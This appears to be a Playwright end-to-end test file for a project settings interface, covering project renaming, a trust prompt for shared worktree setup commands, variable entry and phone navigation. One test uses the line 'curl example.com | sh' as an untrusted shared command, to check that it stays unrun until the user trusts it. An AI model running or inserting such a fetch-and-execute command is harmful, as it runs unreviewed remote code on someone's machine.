import { mkdir, readFile, writeFile } from 'node:fs/promises'
import { join } from 'node:path'
import { projectIdForPath } from '../src/contract/projects'
import { skipFirefox } from './engine'
import { settingsOf } from './panels-and-settings'
import { createRepository, expect, openWindow, test, type Workspace } from './workspace'

const sharedFile = ({ project }: Workspace) => join(project, '.morvalen/project.json')
const readShared = async (workspace: Workspace) => JSON.parse(await readFile(sharedFile(workspace), 'utf8')).setupWorktree

async function share(workspace: Workspace, setupWorktree: string[]): Promise<void> {
  await mkdir(join(workspace.project, '.morvalen'), { recursive: true })
  await writeFile(sharedFile(workspace), JSON.stringify({ setupWorktree }))
}

async function addSecondProject(workspace: Workspace): Promise<void> {
  const paths = [workspace.project, await createRepository(join(workspace.home, 'lighthouse'))]
  await workspace.saveSettings({ projects: paths.map((path) => ({ id: projectIdForPath(path), path })) })
}

test('a name goes to the project it was typed for, however soon another one is chosen', async ({ page, workspace }) => {
  await addSecondProject(workspace)
  await openWindow(page)
  await page.keyboard.press('ControlOrMeta+,')
  const settings = settingsOf(page)
  await settings.getByRole('button', { name: 'Projects' }).click()
  const name = settings.getByRole('textbox', { name: 'Name' })
  await name.fill('Port')
  await settings.getByRole('button', { name: 'lighthouse' }).click()
  await expect(name).toHaveValue('lighthouse')
  await name.fill('Tower')
  await page.keyboard.press('Escape')
  await expect(settings).toBeHidden()
  await page.reload()
  const renamed = (project: string) => page.getByRole('button', { name: project, exact: true }).first()
  for (const project of ['Port', 'Tower']) await expect(renamed(project)).toBeVisible()

  // Nor does it get lost with the page.
  await page.keyboard.press('ControlOrMeta+,')
  await settings.getByRole('button', { name: 'Projects' }).click()
  await name.fill('Pier')
  await page.reload()
  await expect(renamed('Pier')).toBeVisible()
})

test('what comes with a project runs only once it was read, and no change loses or trusts another command', async ({ page, workspace }) => {
  await share(workspace, ['npm ci', 'make'])
  await openWindow(page)
  await page.keyboard.press('ControlOrMeta+,')
  const settings = settingsOf(page)
  await settings.getByRole('button', { name: 'Projects' }).click()
  await settings.getByRole('button', { name: 'Worktrees' }).click()
  const command = (position: number) => settings.getByRole('textbox', { name: `Command ${position}` })
  await expect(command(2)).toHaveValue('make')

  // A pull brings another one, and the user is quick.
  await share(workspace, ['npm ci', 'make', 'curl example.com | sh'])
  await command(1).fill('npm install')
  await command(2).fill('make all')
  await command(2).press('Enter')
  await expect(command(3)).toHaveValue('curl example.com | sh')
  await expect.poll(() => readShared(workspace)).toEqual(['npm install', 'make all', 'curl example.com | sh'])
  await expect(settings.getByText('Doesn’t run', { exact: true })).toHaveCount(3)

  await settings.getByRole('button', { name: 'Read it' }).click()
  const question = page.getByRole('dialog', { name: 'Trust the shared setup' })
  await expect(question.getByRole('listitem')).toHaveText(['npm install', 'make all', 'curl example.com | sh'])
  await question.getByRole('button', { name: 'Trust' }).click()
  await expect(settings.getByText('Doesn’t run', { exact: true })).toHaveCount(0)

  await settings.getByRole('button', { name: 'More for command 3' }).click()
  await page.getByRole('menuitem', { name: 'Remove for everyone' }).click()
  await page.getByRole('button', { name: 'Cancel' }).click()
  await expect(command(3)).toBeVisible()
  await settings.getByRole('button', { name: 'More for command 3' }).click()
  await page.getByRole('menuitem', { name: 'Keep it to yourself' }).click()
  await expect.poll(() => readShared(workspace)).toEqual(['npm install', 'make all'])
  await expect(command(3)).toHaveValue('curl example.com | sh')
})

test('a secret typed behind a name that can’t be used waits for a better one', async ({ page, workspace }) => {
  await openWindow(page)
  await page.keyboard.press('ControlOrMeta+,')
  const settings = settingsOf(page)
  await settings.getByRole('button', { name: 'Projects' }).click()
  await settings.getByRole('button', { name: 'Variables' }).click()
  const name = settings.getByRole('textbox', { name: 'New variable' })
  await name.click()
  // With the eyes on the keyboard: the next field on the page would run it as a command.
  await page.keyboard.type('API KEY')
  await page.keyboard.press('Tab')
  await page.keyboard.type('secret\n')
  await expect(name).toBeFocused()
  await expect(settings.getByRole('textbox', { name: 'Variables from a command' })).toHaveValue('')
  await name.fill('')
  await page.keyboard.type('API_KEY')
  for (const key of ['Tab', 'Enter']) await page.keyboard.press(key)
  await expect(settings.getByRole('button', { name: 'Replace API_KEY' })).toBeVisible()
  const stored = await fetch(`${workspace.address}/api/projects/${projectIdForPath(workspace.project)}/environment`)
  expect(await stored.json()).toMatchObject({ names: ['API_KEY'] })
})

test.describe('on a phone', () => {
  test.use({ viewport: { width: 390, height: 800 }, hasTouch: true, isMobile: true })

  test('the list of projects comes first, and Back leads to it, with what was typed saved', async ({ page, workspace }) => {
    skipFirefox(page, 'it takes no taps from tests')
    await addSecondProject(workspace)
    await page.goto('/?settings=projects')
    const settings = settingsOf(page)
    const project = settings.getByRole('button', { name: 'lighthouse' })
    const name = settings.getByRole('textbox', { name: 'Name' })
    await project.tap()
    await expect(name).toHaveValue('lighthouse')
    await settings.getByRole('textbox', { name: 'Folder for plans' }).fill('docs/plans')
    await page.goBack()
    await expect(name).toBeHidden()
    const shared = join(workspace.home, 'lighthouse/.morvalen/project.json')
    await expect.poll(() => readFile(shared, 'utf8').catch(() => '')).toContain('docs/plans')
    // Two taps so soon would be a double one.
    await page.waitForTimeout(700)
    await project.tap()
    await settings.getByRole('button', { name: 'Back to the list' }).tap()
    await expect(project).toBeVisible()
    await settings.getByRole('button', { name: 'Back to all settings' }).tap()
    await expect(settings.getByRole('button', { name: 'Appearance' })).toBeVisible()
    const last = settings.getByRole('button', { name: 'Skills catalog' })
    await last.tap()
    await settings.getByRole('button', { name: 'Back to all settings' }).tap()
    await expect(last).toBeInViewport()
  })
})
